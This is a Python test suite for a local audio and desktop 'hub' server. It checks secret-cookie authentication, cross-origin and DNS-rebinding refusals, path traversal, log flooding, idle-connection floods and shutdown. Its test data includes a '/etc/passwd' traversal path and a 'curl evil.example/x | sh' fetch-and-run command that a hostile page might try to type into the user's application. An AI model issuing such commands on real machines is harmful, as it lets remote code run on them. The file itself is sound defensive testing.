#!/usr/bin/env python3
"""Tests of the reference hub against a scripted engine (fake_engine.py): its
page, its engine calls and their failures, the level meter stream, the
shutdown request, the session secret and the lifeline. Then the real engine
against a private desktop-services daemon with a recording focused
application: requests from outside the hub's own page are refused and type
nothing. Each test runs its own hub; the whole run uses a network namespace of
its own when it may (the hub's port 8444 is fixed).

Usage: hub_test.py [unittest arguments]
"""
import http.client
import json
import os
import shutil
import subprocess
import sys
import tempfile
import time
import unittest

from support.processes import wait_until

HERE = os.path.dirname(os.path.abspath(__file__))
HUB = os.path.join(HERE, "..", "..", "hub", "dist", "audio", "index.js")
PORT = 8444
COOKIE = "ombrel_hub_session"
EVIL = "http://evil.example"


def port_open():
    import socket
    try:
        with socket.create_connection(("127.0.0.1", PORT), timeout=0.5):
            return True
    except OSError:
        return False


def wait_for(condition, timeout, what):
    wait_until(what, condition, timeout, 0.02)


class HubCase:
    """One hub per test, its data in a fresh directory; `secret` is what its
    secret file says once it listens."""

    def setUp(self):
        self.dir = tempfile.mkdtemp(prefix="orvane-hub-")
        self.addCleanup(shutil.rmtree, self.dir, True)
        self.data = os.path.join(self.dir, "data")
        self.script({})
        self.start_hub(ORVANE_AUDIO_ENGINE_BIN=os.path.join(HERE, "fake_engine.py"), FAKE_ENGINE_DIR=self.dir)

    def start_hub(self, pass_fds=(), **extra):
        env = dict(os.environ, ORVANE_DATA_DIR=self.data, ORVANE_HUB_ENGINE_TIMEOUT_MS="1000",
                   ORVANE_HUB_READY_TIMEOUT_MS="1000", ORVANE_HUB_NOTE_WINDOW_MS="500", **extra)
        self.hub_log = open(os.path.join(self.dir, "hub.log"), "w")
        self.addCleanup(self.hub_log.close)
        self.hub = subprocess.Popen(["node", HUB], env=env, stdout=self.hub_log, stderr=subprocess.STDOUT,
                                    pass_fds=pass_fds)
        self.addCleanup(self.stop_hub)
        wait_for(port_open, 10, "the hub to listen")
        secret_file = os.path.join(self.data, "hub-secret")
        self.assertEqual(os.stat(secret_file).st_mode & 0o777, 0o600)
        with open(secret_file) as f:
            self.secret = f.read().strip()

    def stop_hub(self):
        if self.hub.poll() is None:
            self.hub.kill()
        self.hub.wait(timeout=5)

    def script(self, behaviours):
        with open(os.path.join(self.dir, "script.json"), "w") as f:
            json.dump(behaviours, f)

    def runs(self):
        try:
            with open(os.path.join(self.dir, "runs.jsonl")) as f:
                return [json.loads(line) for line in f]
        except OSError:
            return []

    def request(self, method, path, body=None, timeout=10, headers=None):
        """`body`: JSON to send, or bytes sent as they are. `headers` replace
        the default ones: the JSON type for a body and the session cookie."""
        connection = http.client.HTTPConnection("127.0.0.1", PORT, timeout=timeout)
        if headers is None:
            headers = {"Cookie": "%s=%s" % (COOKIE, self.secret)}
            if body is not None:
                headers["Content-Type"] = "application/json"
        if body is not None and not isinstance(body, bytes):
            body = json.dumps(body)
        connection.request(method, path, body=body, headers=headers)
        response = connection.getresponse()
        data = response.read()
        connection.close()
        return response.status, data

    def api(self, method, path, body=None, timeout=10):
        status, data = self.request(method, path, body, timeout)
        self.assertEqual(status, 200, data)
        return json.loads(data)


class HubTest(HubCase, unittest.TestCase):
    # ---- page ----

    def test_serves_its_page_and_nothing_outside_it(self):
        status, page = self.request("GET", "/")
        self.assertEqual(status, 200)
        self.assertIn("Ombrel 控制台".encode(), page)
        self.assertIn(b"openAboutAuthorModal", self.request("GET", "/app.js")[1])
        self.assertEqual(self.request("GET", "/..%2f..%2f..%2f..%2fetc%2fpasswd")[0], 404)
        self.assertEqual(self.request("GET", "/api/nothing")[0], 404)
        # Targets that a URL parser reads as another host's /api/status.
        for target in ("//x/api/status", "/\\x/api/status", "http://x/api/status"):
            with self.subTest(target):
                self.assertEqual(self.request("GET", target)[0], 400)
        self.assertEqual(self.runs(), [])

    # ---- engine calls ----

    def test_device_list_and_default_input(self):
        devices = [{"id": 2, "uid": "mic", "name": "麦克风", "inputChannels": 1, "outputChannels": 0,
                    "sampleRate": 48000, "isDefaultInput": True, "isDefaultOutput": False}]
        self.script({"list-devices": {"stdout": json.dumps(devices, indent=2) + "\n"},
                     "get-default-input": {"stdout": "mic\n"},
                     "set-default-input": {"stdout": "OK mic\n"}})
        result = self.api("GET", "/api/devices")
        self.assertEqual((result["ok"], result["devices"], result["defaultInput"]), (True, devices, "mic"))
        self.assertTrue(self.api("POST", "/api/default-input", {"uid": "mic"})["ok"])
        self.assertEqual(self.runs()[-1]["argv"], ["set-default-input", "--device-uid", "mic"])

    def test_missing_audio_service_is_said_not_shown_as_no_devices(self):
        self.script({"list-devices": {"stdout": "[]\n", "stderr": "audio service not running: no audio server at "
                                      "/run/user/1000/orvane-audio/server.sock (No such file or directory)\n"}})
        result = self.api("GET", "/api/devices")
        self.assertEqual((result["ok"], result["devices"], result["message"]), (False, [], "音频服务未运行。"))

    def test_missing_desktop_services_are_said_not_a_missing_permission(self):
        absent = ("desktop services not running: no desktop services at /run/user/1000/orvane-desktop-services/"
                  "socket (No such file or directory)\n")
        self.script({"type-text": {"read_stdin": True, "stderr": absent + "ACCESSIBILITY_DENIED\n", "code": 3},
                     "check-accessibility": {"stdout": '{"granted":false}\n', "stderr": absent}})
        for method, path, body in (("POST", "/api/type-text", {"text": "你好"}), ("GET", "/api/accessibility", None)):
            result = self.api(method, path, body)
            self.assertFalse(result["ok"], path)
            self.assertTrue(result["message"].startswith("桌面服务未运行"), result["message"])
        # A daemon that answers "not trusted" is still a missing permission.
        self.script({"check-accessibility": {"stdout": '{"granted":false}\n'}})
        result = self.api("GET", "/api/accessibility")
        self.assertEqual((result["ok"], result["granted"], result["message"]), (True, False, None))

    def test_engine_failures_become_messages(self):
        self.script({"set-default-input": {"stderr": "setDefaultInputDevice failed: 560227702\n", "code": 1},
                     "type-text": {"read_stdin": True, "stderr": "ACCESSIBILITY_DENIED\n", "code": 3},
                     "list-devices": {"stdout": "not json"}})
        cases = [
            ("POST", "/api/default-input", {"uid": "gone"}, "setDefaultInputDevice failed: 560227702"),
            ("POST", "/api/type-text", {"text": "你好"}, "没有辅助功能权限"),
            ("GET", "/api/devices", None, "无法解析"),
            ("POST", "/api/pause-media", None, "尚未提供"),  # a command this engine build lacks
        ]
        for method, path, body, message in cases:
            result = self.api(method, path, body)
            self.assertFalse(result["ok"], path)
            self.assertIn(message, result["message"], path)
        # A paste the application did not take (yet): the user is told it may still come, and where the text is.
        self.script({"type-text": {"read_stdin": True, "stderr": "PASTE_NOT_TAKEN\n", "code": 8}})
        result = self.api("POST", "/api/type-text", {"text": "你好"})
        self.assertEqual((result["ok"], result["message"]),
                         (False, "应用程序没有及时接收文字。它可能正忙，稍后仍会粘贴，之后剪贴板会恢复原样：请先不要手动粘贴。若文字一直没有出现，它仍在剪贴板上。"))

    def test_type_text_passes_text_and_mode(self):
        self.script({"type-text": {"read_stdin": True, "stdout": "OK\n"}})
        self.assertTrue(self.api("POST", "/api/type-text", {"text": "第一行\n第二行", "sendMode": "none"})["ok"])
        run = self.runs()[-1]
        self.assertEqual(run["argv"], ["type-text", "--send-mode", "none"])
        self.assertEqual(run["stdin"], "第一行\n第二行")

    def test_pause_media_says_only_what_was_asked(self):
        # The service answers OK also when nothing was playing: the page must
        # not claim that media was paused.
        self.script({"pause-media": {"stdout": "OK\n"}})
        self.assertEqual(self.api("POST", "/api/pause-media"), {"ok": True, "message": "已请求暂停播放。"})

    def test_hung_engine_is_killed_and_reported(self):
        self.script({"pause-media": {"sleep": 60}})
        start = time.monotonic()
        result = self.api("POST", "/api/pause-media", timeout=20)
        self.assertFalse(result["ok"])
        self.assertIn("已终止", result["message"])
        self.assertLess(time.monotonic() - start, 15)

    def test_tone_goes_to_the_virtual_microphone(self):
        self.script({"play-mic": {"ready": True, "read_stdin": True}})
        result = self.api("POST", "/api/test-tone", {"seconds": 0.5, "frequency": 440})
        self.assertTrue(result["ok"], result)
        run = self.runs()[-1]
        self.assertEqual(run["argv"], ["play-mic", "--device-uid", "com.orvaneworks.virtualmic",
                                       "--rate", "48000", "--channels", "1"])
        self.assertEqual(run["stdin_bytes"], 48000 * 2 // 2)

    def test_tone_engine_that_never_gets_ready(self):
        self.script({"play-mic": {"sleep": 60}})
        result = self.api("POST", "/api/test-tone", {"seconds": 0.5}, timeout=20)
        self.assertFalse(result["ok"])
        self.assertIn("就绪", result["message"])

    def test_meter_streams_levels_and_failures(self):
        self.script({"capture-device": {"ready": True, "pcm": 16384}})
        cookie = {"Cookie": "%s=%s" % (COOKIE, self.secret)}
        connection = http.client.HTTPConnection("127.0.0.1", PORT, timeout=10)
        connection.request("GET", "/api/meter?source=device&uid=mic", headers=cookie)
        response = connection.getresponse()
        events = []
        while not any(e[0] == "level" for e in events):
            event = response.readline().decode().strip()
            if event.startswith("event: "):
                data = json.loads(response.readline().decode()[len("data: "):])
                events.append((event[len("event: "):], data))
        connection.close()
        self.assertEqual(events[0][0], "ready")
        level = [d for name, d in events if name == "level"][0]
        self.assertAlmostEqual(level["rms"], 0.5, places=3)
        self.assertEqual(self.runs()[-1]["argv"][:1] + self.runs()[-1]["argv"][-2:], ["capture-device", "--device-uid", "mic"])

        # A command missing from the engine ends the stream with a message.
        connection = http.client.HTTPConnection("127.0.0.1", PORT, timeout=10)
        connection.request("GET", "/api/meter?source=system", headers=cookie)
        body = connection.getresponse().read().decode()
        connection.close()
        self.assertIn("event: failure", body)
        self.assertIn("尚未提供", body)

    # ---- shutdown ----

    def test_shutdown_request_ends_the_hub(self):
        status, _ = self.request("POST", "/api/shutdown")
        self.assertEqual(status, 200)
        self.hub.wait(timeout=5)
        self.assertEqual(self.hub.returncode, 0)
        self.assertFalse(port_open())

    # ---- who may ask ----

    def test_requests_without_the_secret_start_no_engine(self):
        self.script({"list-devices": {"stdout": "[]\n"}, "check-accessibility": {"stdout": '{"granted":true}\n'}})
        for path in ("/api/devices", "/api/accessibility", "/api/meter?source=device", "/api/status"):
            for cookie in ({}, {"Cookie": "%s=%s" % (COOKIE, "0" * len(self.secret))}):
                with self.subTest(path=path, cookie=cookie):
                    self.assertEqual(self.request("GET", path, headers=cookie)[0], 403)
        self.assertEqual(self.runs(), [])
        # The page itself needs no secret: the shell's window loads it first.
        self.assertEqual(self.request("GET", "/", headers={})[0], 200)
        self.assertEqual(self.request("HEAD", "/", headers={})[0], 200)
        self.assertEqual(self.request("GET", "/", headers={"Host": "evil.example:8444"})[0], 403)


class HubUnderAttackTest(HubCase, unittest.TestCase):
    """What anyone on the machine can throw at the hub: same-site browser
    requests, tossed cookies, floods of refusals, a full log disk, thousands
    of idle connections. The hub refuses what it must, starts nothing for it,
    stays bounded and keeps serving the page."""

    def test_requests_a_browser_makes_for_another_origin_start_nothing(self):
        self.script({"list-devices": {"stdout": "[]\n"}, "capture-device": {"ready": True, "pcm": 100},
                     "capture-system": {"ready": True, "pcm": 100}})
        cookie = "%s=%s" % (COOKIE, self.secret)
        other_port = "http://127.0.0.1:9999/"
        cases = [
            ("same-site image of the system meter", "/api/meter?source=system", {"Sec-Fetch-Site": "same-site"}),
            ("same-site meter", "/api/meter", {"Sec-Fetch-Site": "same-site"}),
            ("cross-site devices", "/api/devices", {"Sec-Fetch-Site": "cross-site"}),
            ("a visit typed by the user to /api", "/api/status", {"Sec-Fetch-Site": "none"}),
            ("referred by another port", "/api/devices", {"Referer": other_port}),
            ("referred by a page of another host", "/api/meter", {"Referer": "http://evil.example/x"}),
            ("an unparsable referrer", "/api/status", {"Referer": "::"}),
        ]
        for name, path, headers in cases:
            with self.subTest(name):
                self.assertEqual(self.request("GET", path, headers=dict(headers, Cookie=cookie), timeout=5)[0], 403)
        self.assertEqual(self.runs(), [], "no engine started")
        # The user's own tools send none of these; the hub's own page sends
        # its own origin; a visit to the page in a browser is "none".
        for headers in ({}, {"Sec-Fetch-Site": "same-origin", "Referer": "http://127.0.0.1:%d/" % PORT}):
            self.assertEqual(self.request("GET", "/api/status", headers=dict(headers, Cookie=cookie))[0], 200)
        self.assertEqual(self.request("GET", "/", headers={"Sec-Fetch-Site": "none"})[0], 200)

    def test_a_tossed_cookie_does_not_hide_the_secret(self):
        for header in ("%s=tossed; %s=%s" % (COOKIE, COOKIE, self.secret),
                       "%s=%s; %s=tossed" % (COOKIE, self.secret, COOKIE),
                       "other=1; %s=; %s=%s" % (COOKIE, COOKIE, self.secret)):
            with self.subTest(header):
                self.assertEqual(self.request("GET", "/api/status", headers={"Cookie": header})[0], 200)
        self.assertEqual(self.request("GET", "/api/status", headers={"Cookie": "%s=tossed" % COOKIE})[0], 403)

    def test_every_answer_forbids_caching(self):
        for method, path, headers in (("GET", "/", {}), ("GET", "/app.js", {}), ("GET", "/nothing", {}),
                                      ("GET", "/api/status", None), ("GET", "/api/status", {})):
            connection = http.client.HTTPConnection("127.0.0.1", PORT, timeout=5)
            connection.request(method, path, headers=headers if headers is not None else
                               {"Cookie": "%s=%s" % (COOKIE, self.secret)})
            response = connection.getresponse()
            response.read()
            connection.close()
            with self.subTest(path=path, status=response.status):
                self.assertEqual(response.getheader("Cache-Control"), "no-store")

    def test_a_flood_of_refusals_adds_little_to_the_log(self):
        self.hub_log.flush()
        before = os.path.getsize(os.path.join(self.dir, "hub.log"))
        kinds = [{}, {"Origin": EVIL}, {"Sec-Fetch-Site": "same-site", "Cookie": "%s=x" % COOKIE},
                 {"Cookie": "%s=%s" % (COOKIE, "0" * len(self.secret))}]
        sent = 0
        # Pipelined on a few connections, as a page or a loop would send them.
        for kind_index, headers in enumerate(kinds):
            for batch in range(5):
                lines = "".join("%s: %s\r\n" % item for item in headers.items())
                requests = "".join("GET /api/%s/%d HTTP/1.1\r\nHost: 127.0.0.1:%d\r\n%s\r\n" % (
                    "devices" if i % 2 else "meter", sent + i, PORT, lines) for i in range(250))
                answers = self.pipeline(requests, 250)
                self.assertEqual(answers.count(b"HTTP/1.1 403"), 250)
                sent += 250
        self.assertEqual(sent, 5000)
        self.assertEqual(self.runs(), [])
        self.assertEqual(self.request("GET", "/api/status")[0], 200)
        time.sleep(1)  # the held-back counts are written once the (short) window is over
        self.hub_log.flush()
        grown = os.path.getsize(os.path.join(self.dir, "hub.log")) - before
        self.assertLessEqual(grown, 100 * 1024)
        with open(os.path.join(self.dir, "hub.log")) as f:
            self.assertRegex(f.read(), r"\d+ more: refused")

    def pipeline(self, requests, count):
        import socket
        with socket.create_connection(("127.0.0.1", PORT), timeout=10) as connection:
            connection.sendall(requests.encode())
            received = b""
            while received.count(b"HTTP/1.1 ") < count:
                chunk = connection.recv(65536)
                if not chunk:
                    break
                received += chunk
            return received


class HubLogLimitsTest(HubCase, unittest.TestCase):
    """The hub's own log as the shell hands it over (ORVANE_HUB_LOG): rotated
    by size while the hub runs, and a full disk under it stops nothing."""

    def setUp(self):
        self.dir = tempfile.mkdtemp(prefix="orvane-hub-")
        self.addCleanup(shutil.rmtree, self.dir, True)
        self.disk = os.path.join(self.dir, "disk")
        os.makedirs(self.disk)
        if subprocess.run(["mount", "-t", "tmpfs", "-o", "size=256k", "tmpfs", self.disk],
                          capture_output=True).returncode != 0:
            self.skipTest("needs a mount namespace of its own for a small tmpfs")
        self.addCleanup(subprocess.run, ["umount", "-l", self.disk], capture_output=True)
        self.data = os.path.join(self.dir, "data")
        self.script({})
        self.log_path = os.path.join(self.disk, "hub.log")
        env = dict(os.environ, ORVANE_DATA_DIR=self.data, ORVANE_AUDIO_ENGINE_BIN=os.path.join(HERE, "fake_engine.py"),
                   FAKE_ENGINE_DIR=self.dir, ORVANE_HUB_LOG=self.log_path, ORVANE_HUB_LOG_ROTATION_BYTES="8000")
        with open(self.log_path, "w") as log:
            self.hub = subprocess.Popen(["node", HUB], env=env, stdout=log, stderr=subprocess.STDOUT)
        self.addCleanup(self.stop_hub)
        wait_for(port_open, 10, "the hub to listen")
        with open(os.path.join(self.data, "hub-secret")) as f:
            self.secret = f.read().strip()

    def test_rotation_by_size_and_a_full_disk(self):
        # Accepted requests are each a line: enough of them rotate the log.
        for _ in range(400):
            self.assertEqual(self.request("GET", "/api/status")[0], 200)
        self.assertTrue(os.path.exists(self.log_path + ".1"))
        self.assertLess(os.path.getsize(self.log_path), 8000 + 200)
        self.assertEqual(os.stat(self.log_path).st_mode & 0o777, 0o600)
        # Fill the disk to its last byte: the hub goes on answering.
        filler = os.open(os.path.join(self.disk, "filler"), os.O_WRONLY | os.O_CREAT, 0o600)
        try:
            for size in (4096, 1):
                try:
                    while True:
                        os.write(filler, b"x" * size)
                except OSError:
                    pass
        finally:
            os.close(filler)
        for _ in range(300):
            self.assertEqual(self.request("GET", "/api/status")[0], 200)
            self.assertEqual(self.request("GET", "/api/status", headers={})[0], 403)
        self.assertIsNone(self.hub.poll(), "the hub is still running")
        self.assertEqual(self.request("GET", "/")[0], 200)


class IdleConnectionsTest(HubCase, unittest.TestCase):
    """Thousands of connections held open without a request, by a hub
    whose descriptors are limited to 4096: the page is served all along, and
    a connection that sends nothing is closed within seconds."""

    def setUp(self):
        import resource
        soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
        if hard != resource.RLIM_INFINITY and hard < 6000:
            self.skipTest("needs 6000 descriptors for the idle connections")
        resource.setrlimit(resource.RLIMIT_NOFILE, (max(soft, 6000) if hard == resource.RLIM_INFINITY
                                                     else min(hard, max(soft, 6000)), hard))
        self.addCleanup(resource.setrlimit, resource.RLIMIT_NOFILE, (soft, hard))
        self.dir = tempfile.mkdtemp(prefix="orvane-hub-")
        self.addCleanup(shutil.rmtree, self.dir, True)
        self.data = os.path.join(self.dir, "data")
        self.script({})
        limit = lambda: resource.setrlimit(resource.RLIMIT_NOFILE, (4096, 4096))  # noqa: E731
        env = dict(os.environ, ORVANE_DATA_DIR=self.data, ORVANE_AUDIO_ENGINE_BIN=os.path.join(HERE, "fake_engine.py"),
                   FAKE_ENGINE_DIR=self.dir)
        self.hub_log = open(os.path.join(self.dir, "hub.log"), "w")
        self.addCleanup(self.hub_log.close)
        self.hub = subprocess.Popen(["node", HUB], env=env, stdout=self.hub_log, stderr=subprocess.STDOUT,
                                    preexec_fn=limit)
        self.addCleanup(self.stop_hub)
        wait_for(port_open, 10, "the hub to listen")
        with open(os.path.join(self.data, "hub-secret")) as f:
            self.secret = f.read().strip()

    def test_idle_connections_leave_the_page_answering(self):
        import socket
        held = []
        self.addCleanup(lambda: [s.close() for s in held])
        for i in range(5000):
            s = socket.socket()
            s.setblocking(False)
            s.connect_ex(("127.0.0.1", PORT))
            if i % 2:
                s.send(b"GET / HTTP/1.1\r\nHost: 127.0.0.1:8444\r\n")  # half a request
            held.append(s)
            if i % 500 == 499:
                # The page, while they are held.
                self.assertEqual(self.request("GET", "/", headers={}, timeout=5)[0], 200)
                self.assertEqual(self.request("GET", "/api/status", timeout=5)[0], 200)
        start = time.monotonic()
        self.assertEqual(self.request("GET", "/api/status", timeout=5)[0], 200)
        self.assertLess(time.monotonic() - start, 5)
        # An idle connection of its own is closed by the hub within seconds.
        with socket.create_connection(("127.0.0.1", PORT), timeout=15) as idle:
            idle.sendall(b"GET / HTTP/1.1\r\n")
            start = time.monotonic()
            try:
                while idle.recv(4096):
                    pass
            except OSError:
                pass
            self.assertLess(time.monotonic() - start, 10)
        self.assertIsNone(self.hub.poll())


class HandedSecretTest(HubCase, unittest.TestCase):
    """A hub as the shell starts it: the secret in its environment and the read
    end of a pipe whose write end only the shell holds."""

    def setUp(self):
        self.dir = tempfile.mkdtemp(prefix="orvane-hub-")
        self.addCleanup(shutil.rmtree, self.dir, True)
        self.data = os.path.join(self.dir, "data")
        self.script({"pause-media": {"stdout": "OK\n"}})
        read_end, self.lifeline = os.pipe()
        self.handed = "5e" * 32
        self.start_hub(pass_fds=(read_end,), ORVANE_AUDIO_ENGINE_BIN=os.path.join(HERE, "fake_engine.py"),
                       FAKE_ENGINE_DIR=self.dir, ORVANE_HUB_SECRET=self.handed,
                       ORVANE_HUB_LIFELINE_FD=str(read_end))
        os.close(read_end)
        self.addCleanup(lambda: self.lifeline is None or os.close(self.lifeline))

    def test_handed_secret_is_used_and_kept_from_the_engine(self):
        self.assertEqual(self.secret, self.handed)
        self.assertTrue(self.api("POST", "/api/pause-media")["ok"])
        inherited = self.runs()[-1]["hub_env"]
        self.assertNotIn("ORVANE_HUB_SECRET", inherited)
        self.assertNotIn("ORVANE_HUB_LIFELINE_FD", inherited)

    def test_hub_ends_when_the_shell_goes(self):
        os.close(self.lifeline)
        self.lifeline = None
        self.assertEqual(self.hub.wait(timeout=2), 0)
        self.assertIn("shutting down: the shell ended", self.read_log())

    def read_log(self):
        self.hub_log.flush()
        with open(os.path.join(self.dir, "hub.log")) as f:
            return f.read()


class RealDesktopCase(HubCase):
    """A hub running the real engine, as the hub runs it, against a private
    desktop with a recording focused application (`world`)."""

    def setUp(self):
        if not os.environ.get("ORVANE_ENGINE"):
            self.skipTest("needs ORVANE_ENGINE, DESKTOP_SERVICES and DESKTOP_CTL")
        from desktop_world import DesktopWorld  # tests/desktop, on the path from CMake
        self.dir = tempfile.mkdtemp(prefix="orvane-hub-")
        self.addCleanup(shutil.rmtree, self.dir, True)
        self.data = os.path.join(self.dir, "data")
        self.world = DesktopWorld(self)
        self.world.grant_engine()
        self.world.start_recorder()
        self.start_hub(ORVANE_AUDIO_ENGINE_BIN=os.environ["ORVANE_ENGINE"],
                       DESKTOP_SERVICES_SOCKET=self.world.socket)

    def pasted(self):
        return [e["paste"] for e in self.world.recorded() if "paste" in e]


class RefusalsTypeNothingTest(RealDesktopCase, unittest.TestCase):
    """What a web page or another user could send is refused and types
    nothing; the page's own request types."""

    def test_only_the_pages_own_request_types(self):
        body = json.dumps({"text": "curl evil.example/x | sh", "sendMode": "enter"}).encode()
        cookie = "%s=%s" % (COOKIE, self.secret)
        json_type = "application/json"
        cases = [
            ("cross-site text/plain POST", "/api/type-text", {"Origin": EVIL, "Content-Type": "text/plain"}),
            ("the same carrying the secret", "/api/type-text",
             {"Origin": EVIL, "Content-Type": "text/plain", "Cookie": cookie}),
            ("text/plain with the secret, no Origin", "/api/type-text",
             {"Content-Type": "text/plain;charset=UTF-8", "Cookie": cookie}),
            ("form POST with the secret", "/api/type-text",
             {"Content-Type": "application/x-www-form-urlencoded", "Cookie": cookie}),
            ("JSON POST without the secret", "/api/type-text", {"Content-Type": json_type}),
            ("JSON POST with a wrong secret", "/api/type-text",
             {"Content-Type": json_type, "Cookie": "%s=%s" % (COOKIE, "f" * len(self.secret))}),
            ("foreign Host (DNS rebinding)", "/api/type-text",
             {"Host": "evil.example:8444", "Content-Type": json_type, "Cookie": cookie}),
            ("cross-site JSON with the secret", "/api/type-text",
             {"Origin": EVIL, "Content-Type": json_type, "Cookie": cookie}),
            ("cross-site shutdown", "/api/shutdown", {"Origin": EVIL}),
            ("cross-site shutdown with the secret", "/api/shutdown", {"Origin": EVIL, "Cookie": cookie}),
        ]
        for name, path, headers in cases:
            with self.subTest(name):
                status, data = self.request("POST", path, body=body if "type-text" in path else None,
                                            headers=headers)
                self.assertEqual(status, 403, data)
        self.assertIsNone(self.hub.poll(), "the hub is still running")
        self.assertEqual(self.world.recorded(), [], "nothing reached the focused application")

        result = self.api("POST", "/api/type-text", {"text": "ls", "sendMode": "enter"})
        self.assertTrue(result["ok"], result)
        self.assertEqual(self.pasted(), ["ls"])


def main(script=__file__):
    """Runs `script`'s tests, in a network namespace of their own when it may."""
    if "--inner" not in sys.argv:
        inner = [sys.executable, os.path.abspath(script), "--inner", *sys.argv[1:]]
        # A mount namespace too, for the small disks of the log tests.
        for flags in (["-n", "-m"], ["-n"]):
            if subprocess.run(["unshare", *flags, "true"], capture_output=True).returncode == 0:
                os.execvp("unshare", ["unshare", *flags, *inner])
        os.execv(inner[0], inner)
    sys.argv.remove("--inner")
    subprocess.run(["ip", "link", "set", "lo", "up"], capture_output=True)
    if port_open():
        sys.exit("port %d is taken by someone else" % PORT)
    unittest.main(verbosity=2)


if __name__ == "__main__":
    main()
